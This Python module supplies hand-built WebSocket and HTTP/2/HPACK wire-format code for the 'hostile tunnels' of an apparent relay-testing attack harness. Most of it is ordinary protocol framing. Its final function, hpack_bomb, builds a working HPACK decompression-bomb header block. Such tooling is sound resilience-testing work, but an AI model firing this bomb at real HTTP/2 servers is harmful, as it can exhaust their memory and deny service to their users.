"""The raw wire formats the hostile tunnels of attack.py speak, written out by hand so that an
attacker can send exactly what it wants (and send large messages without copying them):

  - a WebSocket client (RFC 6455): the upgrade, frames masked with the all-zero key (legal, and
    the payload then goes out as it is, with no pass over it), a parser for the relay's frames;
  - the server side of HTTP/2 framing (RFC 9113) as a tunnel sees it: frames built and parsed,
    the client's preface skipped, and the few HPACK (RFC 7541) representations the tunnels send.

Standard library only.
"""

import base64
import collections
import os
import socket
import struct

# --- WebSocket -------------------------------------------------------------------------------

OP_CONTINUATION, OP_TEXT, OP_BINARY, OP_CLOSE, OP_PING, OP_PONG = 0x0, 0x1, 0x2, 0x8, 0x9, 0xA
ZERO_MASK = b"\0\0\0\0"


def ws_header(opcode, length, fin=True):
    """A client frame's header for a payload of `length` bytes, masked with the zero key."""
    b0 = (0x80 if fin else 0) | opcode
    if length < 126:
        return struct.pack("!BB", b0, 0x80 | length) + ZERO_MASK
    if length < 1 << 16:
        return struct.pack("!BBH", b0, 0x80 | 126, length) + ZERO_MASK
    return struct.pack("!BBQ", b0, 0x80 | 127, length) + ZERO_MASK


def ws_message(opcode, parts, frame_bytes=1 << 20):
    """One message as a list of frames, each a list of buffers, from `parts` (byte strings or
    views, sent in order without being joined), cut into frames of at most `frame_bytes`."""
    views = [memoryview(p) for p in parts if len(p)]
    frames = []
    pending, size = [], 0

    def close_frame(fin):
        nonlocal pending, size
        op = opcode if not frames else OP_CONTINUATION
        frames.append([ws_header(op, size, fin)] + pending)
        pending, size = [], 0

    for view in views:
        while len(view):
            take = min(len(view), frame_bytes - size)
            pending.append(view[:take])
            size += take
            view = view[take:]
            if size == frame_bytes:
                close_frame(False)
    close_frame(True)
    return frames


class WsParser:
    """The relay's frames (a server's: never masked) as events: ("text", bytes) for a whole text
    message, ("binary", bytes) for each binary frame's payload (a binary message's boundaries
    mean nothing to the tunnels), ("ping", payload) and ("close", payload). `text_keep` bounds
    what is kept of a text message: its first bytes and its length are all a tunnel needs."""

    def __init__(self, text_keep=1 << 16):
        self.buffer = bytearray()
        self.message_op = None
        self.text = bytearray()
        self.text_length = 0
        self.text_keep = text_keep

    def feed(self, data):
        self.buffer += data
        events = []
        buf = self.buffer
        pos = 0
        while True:
            if len(buf) - pos < 2:
                break
            b0, b1 = buf[pos], buf[pos + 1]
            length = b1 & 0x7F
            at = pos + 2
            if length == 126:
                if len(buf) - at < 2:
                    break
                length = struct.unpack_from("!H", buf, at)[0]
                at += 2
            elif length == 127:
                if len(buf) - at < 8:
                    break
                length = struct.unpack_from("!Q", buf, at)[0]
                at += 8
            if b1 & 0x80:
                raise ValueError("a masked frame from the relay")
            if len(buf) - at < length:
                break
            payload = bytes(buf[at:at + length])
            pos = at + length
            fin, opcode = b0 & 0x80, b0 & 0x0F
            if opcode == OP_PING:
                events.append(("ping", payload))
            elif opcode == OP_PONG:
                pass
            elif opcode == OP_CLOSE:
                events.append(("close", payload))
            else:
                if opcode != OP_CONTINUATION:
                    self.message_op = opcode
                if self.message_op == OP_BINARY:
                    events.append(("binary", payload))
                else:
                    self.text_length += len(payload)
                    if len(self.text) < self.text_keep:
                        self.text += payload[: self.text_keep - len(self.text)]
                if fin:
                    if self.message_op == OP_TEXT:
                        events.append(("text", bytes(self.text), self.text_length))
                        self.text = bytearray()
                        self.text_length = 0
                    self.message_op = None
        del buf[:pos]
        return events


class WsLink:
    """A WebSocket client connection to the relay's /ws. Blocking through the upgrade and the
    registration; afterwards non-blocking, driven by the caller's select loop: `queue` adds a
    message's frames, `flush` writes what the socket takes, `receive` reads what is there."""

    def __init__(self, address, port, host, timeout=10.0):
        self.sock = socket.create_connection((address, port), timeout=timeout)
        key = base64.b64encode(os.urandom(16)).decode()
        self.sock.sendall((f"GET /ws HTTP/1.1\r\nHost: {host}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
                           f"Sec-WebSocket-Key: {key}\r\nSec-WebSocket-Version: 13\r\n\r\n").encode())
        head = b""
        while b"\r\n\r\n" not in head:
            part = self.sock.recv(65536)
            if not part:
                raise ConnectionError("the relay closed the connection during the upgrade")
            head += part
        head, rest = head.split(b"\r\n\r\n", 1)
        status = head.split(b"\r\n", 1)[0]
        if b" 101 " not in status + b" ":
            raise ConnectionError(f"upgrade refused: {status.decode(errors='replace')}")
        self.parser = WsParser()
        self.early = self.parser.feed(rest)
        self.frames = collections.deque()  # each a list of buffers still to write
        self.started = False               # the first frame is partly written
        self.queued = 0                    # bytes still to write

    # -- blocking phase --

    def send_now(self, opcode, payload):
        for frame in ws_message(opcode, [payload]):
            for part in frame:
                self.sock.sendall(part)

    def next_events(self):
        if self.early:
            events, self.early = self.early, []
            return events
        data = self.sock.recv(1 << 16)
        if not data:
            raise ConnectionError("the relay closed the connection")
        return self.parser.feed(data)

    # -- select-loop phase --

    def queue(self, frames, urgent=False):
        """Adds frames to write; `urgent` ones (a pong, a keep-alive) go before every frame not
        yet begun, which a control frame may do even in the middle of a fragmented message."""
        n = sum(len(p) for f in frames for p in f)
        self.queued += n
        if urgent:
            at = 1 if self.started else 0
            for f in reversed(frames):
                self.frames.insert(at, list(f))
        else:
            self.frames.extend(list(f) for f in frames)

    def queue_message(self, opcode, parts, urgent=False, frame_bytes=1 << 20):
        self.queue(ws_message(opcode, parts, frame_bytes), urgent)

    def flush(self):
        """Writes what the socket takes now; False once the connection is gone."""
        while self.frames:
            frame = self.frames[0]
            try:
                n = self.sock.sendmsg(frame[:64])
            except (BlockingIOError, InterruptedError):
                return True
            except OSError:
                return False
            self.queued -= n
            self.started = True
            while n and frame:
                if n >= len(frame[0]):
                    n -= len(frame[0])
                    frame.pop(0)
                else:
                    frame[0] = memoryview(frame[0])[n:]
                    n = 0
            if frame:
                return True
            self.frames.popleft()
            self.started = False
        return True

    def receive(self, size=1 << 20):
        """The events of what can be read now; None once the relay has closed the connection."""
        try:
            data = self.sock.recv(size)
        except (BlockingIOError, InterruptedError):
            return []
        except OSError:
            return None
        if not data:
            return None
        events = self.parser.feed(data)
        for event in events:
            if event[0] == "ping":
                self.queue_message(OP_PONG, [event[1]], urgent=True)
        return events


# --- HTTP/2, the server's side ---------------------------------------------------------------

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, PRIORITY, RST_STREAM, SETTINGS, PUSH_PROMISE, PING, GOAWAY, WINDOW_UPDATE, CONTINUATION = range(10)
FLAG_END_STREAM = 0x1
FLAG_ACK = 0x1
FLAG_END_HEADERS = 0x4
FLAG_PADDED = 0x8
SETTINGS_HEADER_TABLE_SIZE = 0x1
SETTINGS_MAX_CONCURRENT_STREAMS = 0x3
SETTINGS_INITIAL_WINDOW_SIZE = 0x4
SETTINGS_MAX_FRAME_SIZE = 0x5
SETTINGS_ENABLE_CONNECT_PROTOCOL = 0x8
DEFAULT_WINDOW = 65535
DEFAULT_FRAME = 16384
DEFAULT_TABLE = 4096


def h2_frame(kind, flags, stream, payload=b""):
    return struct.pack("!I", len(payload))[1:] + bytes((kind, flags)) + struct.pack("!I", stream & 0x7FFFFFFF) + payload


def h2_settings(pairs):
    return h2_frame(SETTINGS, 0, 0, b"".join(struct.pack("!HI", k, v) for k, v in pairs))


def h2_window_update(stream, increment):
    return h2_frame(WINDOW_UPDATE, 0, stream, struct.pack("!I", increment))


def h2_header_block(stream, block, end_stream, max_frame=DEFAULT_FRAME):
    """A header block as HEADERS and as many CONTINUATION frames as `max_frame` needs."""
    pieces = [block[i:i + max_frame] for i in range(0, len(block), max_frame)] or [b""]
    out = []
    for i, piece in enumerate(pieces):
        flags = (FLAG_END_HEADERS if i == len(pieces) - 1 else 0)
        if i == 0:
            out.append(h2_frame(HEADERS, flags | (FLAG_END_STREAM if end_stream else 0), stream, piece))
        else:
            out.append(h2_frame(CONTINUATION, flags, stream, piece))
    return b"".join(out)


class H2Reader:
    """The relay's HTTP/2 bytes as frames (kind, flags, stream, payload); the client's preface
    is checked and skipped."""

    def __init__(self):
        self.buffer = bytearray()
        self.preface = False

    def feed(self, data):
        self.buffer += data
        buf = self.buffer
        pos = 0
        if not self.preface:
            if len(buf) < len(PREFACE):
                return []
            if bytes(buf[:len(PREFACE)]) != PREFACE:
                raise ValueError("no HTTP/2 client preface from the relay")
            self.preface = True
            pos = len(PREFACE)
        frames = []
        while len(buf) - pos >= 9:
            length = int.from_bytes(buf[pos:pos + 3], "big")
            if len(buf) - pos - 9 < length:
                break
            kind, flags = buf[pos + 3], buf[pos + 4]
            stream = struct.unpack_from("!I", buf, pos + 5)[0] & 0x7FFFFFFF
            frames.append((kind, flags, stream, bytes(buf[pos + 9:pos + 9 + length])))
            pos += 9 + length
        del buf[:pos]
        return frames


def hpack_int(value, prefix_bits, first=0):
    """An HPACK integer with an N-bit prefix, `first` holding the representation's flag bits."""
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes((first | value,))
    out = bytearray((first | limit,))
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def hpack_string(raw):
    return hpack_int(len(raw), 7) + raw


HPACK_STATUS_200 = b"\x88"          # indexed: static entry 8, ":status: 200"
HPACK_CONTENT_LENGTH = 28           # static entry of the name "content-length"
HPACK_FIRST_DYNAMIC = 62            # the newest dynamic-table entry


def hpack_literal(index, value):
    """A field whose name is static entry `index`, value literal, not indexed."""
    return hpack_int(index, 4) + hpack_string(value)


def hpack_bomb(table_size, references, name=b"x-bomb"):
    """A header block that fills the decoder's dynamic table with one entry as large as the table
    allows (a literal with incremental indexing), then refers to it `references` times, one byte
    each. Returns (block, bytes the block decodes to, counting names and values)."""
    value = b"b" * (table_size - 32 - len(name))
    block = hpack_int(0, 6, 0x40) + hpack_string(name) + hpack_string(value)
    block += hpack_int(HPACK_FIRST_DYNAMIC, 7, 0x80) * references
    return block, (references + 1) * (len(name) + len(value))
